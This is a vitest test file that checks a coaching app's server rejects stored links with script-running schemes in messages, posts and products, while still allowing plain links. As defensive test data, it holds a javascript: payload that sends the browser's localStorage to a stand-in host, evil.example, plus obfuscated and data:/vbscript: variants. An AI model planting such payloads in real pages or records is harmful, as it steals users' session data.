// A customer who stores a script as a message attachment, a post link or a product link,
// so that the administrator's tap on it would run the script in the app's origin: the
// server refuses the write, whoever makes it; links that are plain text stay storable.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { FieldValue, Timestamp, type Database } from '../src/platform/database';
import { startTestServer, type TestClient, type TestServer } from './test_support';

const T = 'apps/coaching-app';
const STEAL = "javascript:fetch('https://evil.example/?t='+encodeURIComponent(JSON.stringify(localStorage)))";

/**
 * One server and its data serve all the tests below, and some of them count on what earlier ones
 * stored or left alone, so their order matters.
 */
let server: TestServer;
let admin: TestClient;
let customer: TestClient;
const db = (c: TestClient): Database => c.builtIn.database;

beforeAll(async () => {
  server = await startTestServer();
  // Commits straight to the engine instead of through a client, which is how a post with a script
  // link gets in at all. The customer's record is in place before that customer signs in.
  server.server.ctx.projects.builtIn().engine.commit([
    { op: 'set', path: `${T}/customers/mallory`, merge: false, data: { email: 'mallory@example.com', active: true } },
    // Stored before writes were checked: it keeps loading and being liked.
    { op: 'set', path: `${T}/posts/old`, merge: false, data: { userId: 'mallory', email: 'mallory@example.com', text: '', link: 'javascript:alert(1)', likes: [], shares: [], comments: [], time: 1 } },
  ]);
  admin = server.client();
  await admin.signIn('admin@example.com');
  customer = server.client();
  await customer.signIn('mallory@example.com');
});

afterAll(async () => {
  // `server` is still undefined if starting it failed; the optional call keeps that first error
  // from being followed by a second one here.
  await server?.stop();
});

/**
 * Reads as the administrator and takes the whole collection, so the checks see what is really
 * stored and not just what the customer's client reports.
 */
const stored = async (collection: string) => (await db(admin).collection(`${T}/${collection}`).get()).docs.map((d) => d.data());

describe('addresses that run code are not stored', () => {
  const message = (media: Record<string, string>) => ({ fromId: 'mallory', toId: 'admin', message: 'Look at my form', read: false, time: Date.now(), ...media });

  // URL parsers ignore the case of a scheme, strip leading blanks and drop tabs and line breaks,
  // so `java\tscr\nipt:` is read as `javascript:`. Comparing only the start of the raw text would
  // let such spellings through.
  it.each([
    ['a script as the video', { videoUrl: STEAL }],
    ['a script as the photo', { imageUrl: STEAL }],
    ['a script in capitals behind blanks', { imageUrl: '  JAVASCRIPT:alert(1)' }],
    ['a script split by a tab and a line break', { videoUrl: 'java\tscr\nipt:alert(1)' }],
    ['a page as data', { videoUrl: 'data:text/html,<script>alert(1)</script>' }],
    ['a script in VBScript', { imageUrl: 'vbscript:msgbox(1)' }],
  ])('a customer cannot send the administrators %s', async (_, media) => {
    await expect(db(customer).collection(`${T}/messages`).add(message(media))).rejects.toMatchObject({ code: 'permission-denied', message: expect.stringContaining('runs code') });
    // Expects no message from this customer at all, so it has to run before the next test, which
    // stores two.
    expect((await stored('messages')).filter((m) => m.fromId === 'mallory')).toEqual([]);
  });

  it('a customer still sends a photo and a video by their download addresses', async () => {
    await db(customer).collection(`${T}/messages`).add(message({ imageUrl: `${server.url}/files/p.png` }));
    await db(customer).collection(`${T}/messages`).add(message({ videoUrl: 'https://files.example/v.mp4' }));
    expect((await stored('messages')).filter((m) => m.fromId === 'mallory')).toHaveLength(2);
  });

  it('a post keeps a link that is plain text, but not a script', async () => {
    const post = (link: string) => ({ userId: 'mallory', email: 'mallory@example.com', text: 'My plan', link, isPinned: false, likes: [], shares: [], comments: [], time: Timestamp.now() });
    // Has a colon, yet "Week 3" cannot be a URL scheme because of its space. A check that refused
    // everything with an unfamiliar word before a colon would break such links.
    await db(customer).collection(`${T}/posts`).add(post('Week 3: squats'));
    await db(customer).collection(`${T}/posts`).add(post('https://coach.example/plan'));
    await expect(db(customer).collection(`${T}/posts`).add(post(STEAL))).rejects.toMatchObject({ code: 'permission-denied' });
    // An administrator cannot put one in either.
    await expect(db(admin).doc(`${T}/posts/old`).update({ link: 'data:text/html,x' })).rejects.toMatchObject({ code: 'permission-denied' });
    // The third link belongs to the post committed at the start: the refused update left it as it
    // was. Both sides are sorted so that the order of the documents does not matter.
    expect((await stored('posts')).map((p) => p.link).sort()).toEqual(['Week 3: squats', 'https://coach.example/plan', 'javascript:alert(1)'].sort());
  });

  it('a post stored with a script link before is still liked, and its link can be mended', async () => {
    // The update does not touch `link`, so the script already stored there must not block it.
    // Checking the whole resulting document instead of the written fields would make old posts
    // impossible to like.
    await db(customer).doc(`${T}/posts/old`).update({ likes: FieldValue.arrayUnion('mallory'), isLike: true });
    await db(admin).doc(`${T}/posts/old`).update({ link: 'https://coach.example' });
    expect((await db(admin).doc(`${T}/posts/old`).get()).data()).toMatchObject({ likes: ['mallory'], link: 'https://coach.example' });
  });

  it("an administrator's product link is a web address or no script", async () => {
    const products = db(admin).collection(`${T}/products/gear/products`);
    await expect(products.add({ title: 'Belt', link: STEAL, order: 0 })).rejects.toMatchObject({ code: 'permission-denied' });
    const belt = await products.add({ title: 'Belt', link: 'https://shop.example/belt', order: 0 });
    // Covers the update of an existing product, with yet another scheme, after the line above
    // covered adding one.
    await expect(belt.update({ link: 'blob:https://shop.example/x' })).rejects.toMatchObject({ code: 'permission-denied' });
    // A single link proves both refusals: the first belt was not added, and the second kept its
    // web address.
    expect((await products.get()).docs.map((d) => d.get('link'))).toEqual(['https://shop.example/belt']);
  });
});
